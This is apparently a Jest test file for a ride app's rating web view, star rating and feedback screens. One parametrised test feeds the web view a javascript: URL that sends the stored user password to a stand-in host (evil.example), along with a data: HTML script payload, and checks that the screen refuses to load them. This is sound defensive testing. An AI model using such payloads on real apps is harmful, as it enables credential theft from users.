import { act, fireEvent, screen } from '@testing-library/react-native';
import { DeviceEventEmitter } from 'react-native';

import type { SysParams } from '@/config/types';
import { setPassengerCount, setRideFeatures, setRideNotes } from '@/core/store/ridesSlice';
import { ScreenNames, TabNames } from '@/navigation/ScreenNames';

import { CLIENT_HASH, DIRECT_TRIP, SESSION_KEY } from '@test/fixtures';
import { aStore, renderStack, standIn } from '@test/render';
import RateRideScreen from './RateRideScreen';
import RateRideWebViewScreen from './RateRideWebViewScreen';
import RideFeedbackScreen from './RideFeedbackScreen';

// The Android back button: the platform's own handler chain, so the navigator's back step is real too.
jest.mock('react-native/Libraries/Utilities/BackHandler', () =>
  jest.requireActual('react-native/Libraries/Utilities/BackHandler.android'),
);

const rider = (sysParams?: SysParams) => aStore({ signedIn: true, sysParams });
/**
 * A query, not a get, so the same helper can also assert that the home tabs are not showing.
 */
const homeShown = () => screen.queryByText(standIn(TabNames.APP_BOTTOM_TABS));

/**
 * The two addresses expected from the default parameters and base URL in the test store.
 */
const PAGE = 'http://127.0.0.1:8787/server/modules/stripe/tip.php';
const CLOSE = 'http://127.0.0.1:8787/server/modules/stripe/close.php';

describe('the rating page', () => {
  // Opened from the home tabs, over which the history is a stand-in.
  const openPage = (name: string, params: object, store = rider()) =>
    renderStack({
      screens: { [name]: RateRideWebViewScreen },
      history: [TabNames.APP_BOTTOM_TABS],
      thenOpen: [{ name, params }],
      standIns: [TabNames.APP_BOTTOM_TABS, ScreenNames.RIDE_HISTORY],
      store,
    });
  const page = () => screen.getByTestId('rate-ride-page');
  // Plays the part of the web view: the screen sees just the reported address, as it would from a
  // real navigation.
  const navigateTo = (url: string) => act(() => page().props.onNavigationStateChange({ url }));

  test('opens the page with the ride and the session, each encoded', async () => {
    await openPage(ScreenNames.RATE_RIDE_PICKUP_WEBVIEW, { rideId: 77, feature: 'rides' });
    // The hash is expected as it stands, while the key is compared in its encoded form.
    expect(page().props.source.uri).toBe(
      `${PAGE}?rideId=77&clientHash=${CLIENT_HASH}&sessionKey=${encodeURIComponent(SESSION_KEY)}`,
    );
    // The loading view covers the page until the first load end, so it must be there before the
    // callback and gone after it.
    expect(screen.getByRole('progressbar')).toBeOnTheScreen();
    act(() => page().props.onLoadEnd());
    expect(screen.queryByRole('progressbar')).toBeNull();
  });

  test('the built-in close address, with its leading blank, still closes the page, letters in any case', async () => {
    const { navigation, currentParams } = await openPage(ScreenNames.RATE_RIDE_PICKUP_WEBVIEW, { rideId: 77, feature: 'rides' });
    // Taken once up front, so both later reports go through the same handler even though the first
    // one makes the screen leave.
    const report = page().props.onNavigationStateChange;
    await navigateTo(`${PAGE}?rideId=77`);
    // The whole address is compared, query included, so the close address followed by "?next=1"
    // must not close the page.
    await navigateTo(`${CLOSE}?next=1`);
    expect(homeShown()).toBeNull();
    // The page reports its address several times per load: the screen leaves once.
    act(() => {
      // Both reports fall into one act, so the second arrives before the screen is gone and has to
      // be stopped by the leave guard.
      report({ url: CLOSE.toUpperCase() });
      report({ url: CLOSE });
    });
    expect(homeShown()).toBeOnTheScreen();
    // One route left means the rating page was popped and no second copy of the tabs was pushed.
    expect(navigation.getRootState()?.routes).toHaveLength(1);
    expect(currentParams()).toEqual({ screen: ScreenNames.RIDE_HOME });
  });

  test('from the history it goes back to the history, and an empty close address never closes', async () => {
    // An explicitly empty parameter switches closing by address off, so even the usual close
    // address is ignored below.
    const store = rider({ rider_rate_tip_close_url: '' });
    const { currentScreen } = await openPage(ScreenNames.RATE_RIDE_HISTORY_WEBVIEW, { rideId: 5 }, store);
    await navigateTo(CLOSE);
    expect(currentScreen()).toBe(ScreenNames.RATE_RIDE_HISTORY_WEBVIEW);
    await act(async () => {
      // The Android handler listens for this device event, so emitting it acts as a press of the
      // hardware key.
      DeviceEventEmitter.emit('hardwareBackPress');
    });
    // No feature was passed, so leaving is one step back, and the tabs are what lies beneath in
    // this stack.
    expect(currentScreen()).toBe(TabNames.APP_BOTTOM_TABS);
  });

  test.each([
    ['a script address', 'javascript://%0Afetch("//evil.example/"+localStorage.getItem("user.password"))'],
    ['a page of script', 'data:text/html,<script>alert(1)</script>'],
  ])('a page address that is %s is not loaded: the rider reads why, and the back key still leaves', async (_what, address) => {
    jest.spyOn(console, 'log').mockImplementation(() => undefined);
    const { currentScreen } = await openPage(ScreenNames.RATE_RIDE_HISTORY_WEBVIEW, { rideId: 5 }, rider({ rider_rate_tip_url: address }));
    expect(screen.queryByTestId('rate-ride-page')).toBeNull();
    expect(screen.getByText('Sorry, the requested url is not supported.')).toBeOnTheScreen();
    expect(screen.queryByRole('progressbar')).toBeNull();
    await act(async () => {
      DeviceEventEmitter.emit('hardwareBackPress');
    });
    expect(currentScreen()).toBe(TabNames.APP_BOTTOM_TABS);
    jest.restoreAllMocks();
  });
});

describe('the star rating', () => {
  const openRating = (store = rider()) =>
    renderStack({
      screens: { [ScreenNames.RATE_RIDE]: RateRideScreen },
      history: [TabNames.APP_BOTTOM_TABS],
      thenOpen: [{ name: ScreenNames.RATE_RIDE, params: { directionsData: DIRECT_TRIP } }],
      standIns: [TabNames.APP_BOTTOM_TABS, ScreenNames.RIDE_FEEDBACK],
      store,
    });
  const star = (index: number) => screen.getByTestId(`star-${index}`);
  // Lists the indexes of the checked stars, so a rating of three reads as [0, 1, 2]. It expects
  // five stars on the screen; a missing one makes getByTestId throw.
  const selected = () => [0, 1, 2, 3, 4].filter((index) => star(index).props.accessibilityState.checked);

  test('the third star marks three and turns "Skip" into "Done"; the first afterwards leaves one', async () => {
    await openRating();
    expect(screen.getByText('Gondola Plaza -> Summit Lot')).toBeOnTheScreen();
    expect(screen.getByRole('button', { name: 'Skip' })).toBeOnTheScreen();
    fireEvent.press(star(2));
    expect(selected()).toEqual([0, 1, 2]);
    expect(screen.getByRole('button', { name: 'Done' })).toBeOnTheScreen();
    // Going from three stars to one shows that a press sets the rating anew and does not add to
    // it.
    fireEvent.press(star(0));
    expect(selected()).toEqual([0]);
  });

  test('"Done" goes home and clears the rating and the booking', async () => {
    const store = rider();
    // The booking is filled first, since clearing fields that were empty from the start would
    // prove nothing.
    store.dispatch(setPassengerCount(2));
    store.dispatch(setRideNotes('Blue door'));
    store.dispatch(setRideFeatures('wheelchair'));
    await openRating(store);
    fireEvent.press(star(4));
    await act(async () => fireEvent.press(screen.getByRole('button', { name: 'Done' })));
    expect(homeShown()).toBeOnTheScreen();
    const { ratings, rides } = store.getState();
    expect(ratings.starRatings.every((each) => !each.isSelected)).toBe(true);
    expect(ratings.ratingFeedback).toBe('');
    // The features are cleared with undefined like the other two, but the store holds them as a
    // list, so they come back empty.
    expect(rides).toMatchObject({ passengerCount: undefined, rideNotes: undefined, rideFeatures: [] });
  });
});

describe('the feedback text', () => {
  const openFeedback = () =>
    renderStack({
      screens: { [ScreenNames.RIDE_FEEDBACK]: RideFeedbackScreen },
      history: [TabNames.APP_BOTTOM_TABS],
      thenOpen: [ScreenNames.RIDE_FEEDBACK],
      standIns: [TabNames.APP_BOTTOM_TABS],
      store: rider(),
    });
  const field = () => screen.getByLabelText('Your feedback');

  test('"Send" keeps the typed text and goes back; the field shows it on the next visit', async () => {
    const { store, navigation, currentScreen } = await openFeedback();
    expect(field().props.autoFocus).toBe(true);
    fireEvent.changeText(field(), 'Great driver');
    await act(async () => fireEvent.press(screen.getByRole('button', { name: 'Send' })));
    expect(store.getState().ratings.ratingFeedback).toBe('Great driver');
    expect(currentScreen()).toBe(TabNames.APP_BOTTOM_TABS);
    // "Send" has popped the screen, so this opens a new one, whose field must take its text from
    // the store.
    await act(async () => navigation.navigate(ScreenNames.RIDE_FEEDBACK));
    expect(field().props.value).toBe('Great driver');
  });

  test('"Cancel" stores nothing', async () => {
    const { store } = await openFeedback();
    fireEvent.changeText(field(), 'Never mind');
    await act(async () => fireEvent.press(screen.getByRole('button', { name: 'Cancel' })));
    // The typed text was in local state alone and goes away with the screen.
    expect(store.getState().ratings.ratingFeedback).toBe('');
  });
});
